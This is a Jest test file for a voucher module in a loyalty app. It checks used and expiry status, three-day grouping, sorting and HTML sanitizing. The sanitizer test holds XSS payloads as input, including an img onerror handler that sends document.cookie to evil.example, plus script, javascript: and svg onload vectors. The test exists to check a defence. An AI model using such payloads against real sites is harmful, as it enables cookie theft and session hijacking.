import dayjs from 'dayjs';
import type { Voucher } from './loyalty.model';
import {
  VOUCHER_STATUS_TEXT,
  availableVouchers,
  checkIfVoucherExpire,
  groupVouchers,
  isVoucherAvailable,
  isVoucherUsed,
  voucherStatus,
} from './voucher-groups';
import { sanitizeVoucherHtml } from './voucher-html';

const NOW = Date.UTC(2027, 0, 10, 3, 0, 0);
const LIMIT = dayjs(NOW).add(3, 'day').valueOf();
const DAY = 86_400_000;
const iso = (ms: number) => new Date(ms).toISOString();

const voucher = (title: string, fields: Partial<Voucher> = {}): Voucher => ({
  voucher_title: title,
  voucher_end_date: iso(NOW + 30 * DAY),
  is_used: 0,
  voucher_code: 'MRV-' + title,
  ...fields,
});

describe('isVoucherUsed', () => {
  it.each([
    [1, true],
    [true, true],
    ['1', true],
    [2, true],
    [0, false],
    ['0', false],
    ['false', false],
    [false, false],
    [null, false],
    [undefined, false],
  ])('%j: %s', (value, expected) => {
    expect(isVoucherUsed(voucher('x', { is_used: value }))).toBe(expected);
  });
});

describe('expiry and availability', () => {
  it.each([
    ['ends 1 ms before now', { voucher_end_date: iso(NOW - 1) }, true, false],
    ['ends exactly now', { voucher_end_date: iso(NOW) }, false, true],
    ['ends later', {}, false, true],
    ['no end date, not used', { voucher_end_date: undefined, is_used: 0 }, false, true],
    ['an unreadable end date', { voucher_end_date: 'sớm thôi' }, false, true],
    [
      'a date alone of today (valid all day)',
      { voucher_end_date: dayjs(NOW).format('YYYY-MM-DD') },
      false,
      true,
    ],
    ['used, ends later', { is_used: 1 }, false, false],
    ['used and ended', { is_used: 1, voucher_end_date: iso(NOW - DAY) }, true, false],
  ])('%s: expired %s, available %s', (_case, fields, expired, available) => {
    const value = voucher('x', fields);
    expect(checkIfVoucherExpire(value, NOW)).toBe(expired);
    expect(isVoucherAvailable(value, NOW)).toBe(available);
  });

  it('without a voucher nothing is expired', () => {
    expect(checkIfVoucherExpire(undefined, NOW)).toBe(false);
  });

  it('keeps the available vouchers in list order', () => {
    const list = [
      voucher('a'),
      voucher('b', { is_used: 1 }),
      voucher('c', { voucher_end_date: null }),
      voucher('d', { voucher_end_date: iso(NOW - 1) }),
    ];
    expect(availableVouchers(list, NOW).map((v) => v.voucher_title)).toEqual(['a', 'c']);
  });
});

describe('groupVouchers', () => {
  const groupOf = (fields: Partial<Voucher>) => {
    const groups = groupVouchers([voucher('x', fields)], NOW);
    return (Object.keys(groups) as (keyof typeof groups)[]).find((key) => groups[key].length === 1);
  };

  it.each([
    [
      'used, ending within three days',
      { is_used: 1, voucher_end_date: iso(NOW + DAY) },
      'voucherExpiredOrUsedList',
    ],
    ['ending exactly now', { voucher_end_date: iso(NOW) }, 'voucherAvailableList'],
    ['ending 1 ms after now', { voucher_end_date: iso(NOW + 1) }, 'voucherWillExpireIn3DaysList'],
    ['ended 1 ms before now', { voucher_end_date: iso(NOW - 1) }, 'voucherExpiredOrUsedList'],
    ['ending exactly at the limit', { voucher_end_date: iso(LIMIT) }, 'voucherAvailableList'],
    ['ending 1 ms before the limit', { voucher_end_date: iso(LIMIT - 1) }, 'voucherWillExpireIn3DaysList'],
    ['without an end date', { voucher_end_date: undefined }, 'voucherAvailableList'],
    ['with an unreadable end date', { voucher_end_date: 'n/a' }, 'voucherAvailableList'],
  ])('%s goes to %s', (_case, fields, group) => {
    expect(groupOf(fields)).toBe(group);
  });

  it('sorts the list in place by end date, stable, undated last, and each group keeps that order', () => {
    const list = [
      voucher('undated', { voucher_end_date: null }),
      voucher('late'),
      voucher('used-soon', { is_used: 1, voucher_end_date: iso(NOW + DAY) }),
      voucher('soon-1', { voucher_end_date: iso(NOW + 2 * DAY) }),
      voucher('soon-2', { voucher_end_date: iso(NOW + 2 * DAY) }),
      voucher('gone', { voucher_end_date: iso(NOW - DAY) }),
    ];
    const groups = groupVouchers(list, NOW);
    const titles = (items: Voucher[]) => items.map((v) => v.voucher_title);
    expect(titles(list)).toEqual(['gone', 'used-soon', 'soon-1', 'soon-2', 'late', 'undated']);
    expect(titles(groups.voucherWillExpireIn3DaysList)).toEqual(['soon-1', 'soon-2']);
    expect(titles(groups.voucherAvailableList)).toEqual(['late', 'undated']);
    expect(titles(groups.voucherExpiredOrUsedList)).toEqual(['gone', 'used-soon']);
  });

  it('gives three empty groups for no vouchers', () => {
    expect(groupVouchers([], NOW)).toEqual({
      voucherWillExpireIn3DaysList: [],
      voucherAvailableList: [],
      voucherExpiredOrUsedList: [],
    });
  });
});

describe('voucherStatus', () => {
  it.each([
    ['not used, not ended', {}, 'available', ''],
    ['used', { is_used: 1 }, 'used', 'voucher-is-used-text'],
    ['used and ended', { is_used: 1, voucher_end_date: iso(NOW - DAY) }, 'used', 'voucher-is-used-text'],
    ['ended a minute ago', { voucher_end_date: iso(NOW - 60_000) }, 'expired', 'voucher-expired-text'],
  ] as const)('%s: %s', (_case, fields, status, cssClass) => {
    expect(voucherStatus(voucher('x', fields), NOW)).toBe(status);
    expect(VOUCHER_STATUS_TEXT[status].cssClass).toBe(cssClass);
  });
});

describe('sanitizeVoucherHtml', () => {
  it('removes scripts, event handlers and javascript: links, and keeps the formatting', () => {
    const html =
      '<h3>Ưu đãi <b>20%</b></h3><p style="color:red">Áp dụng tại mọi chi nhánh.</p>' +
      '<img src="x.jpg" onerror="fetch(\'https://evil.example/?c=\'+document.cookie)">' +
      '<script>alert(document.cookie)</script>' +
      '<a href="javascript:alert(1)" onclick="alert(2)">Chi tiết</a>' +
      '<iframe src="https://evil.example"></iframe><svg onload="alert(3)"></svg>';
    const clean = sanitizeVoucherHtml(html);
    expect(clean).not.toMatch(/<script|onerror|onclick|onload|javascript:|<iframe|<svg/i);
    expect(clean).toContain('<h3>Ưu đãi <b>20%</b></h3>');
    expect(clean).toContain('<p style="color:red">Áp dụng tại mọi chi nhánh.</p>');
    expect(clean).toContain('<img src="x.jpg">');
    expect(clean).toContain('<a>Chi tiết</a>');
  });

  it.each([
    [null, ''],
    [undefined, ''],
    ['', ''],
    ['Giảm 50.000đ', 'Giảm 50.000đ'],
  ])('%j gives %j', (html, expected) => {
    expect(sanitizeVoucherHtml(html)).toBe(expected);
  });
});
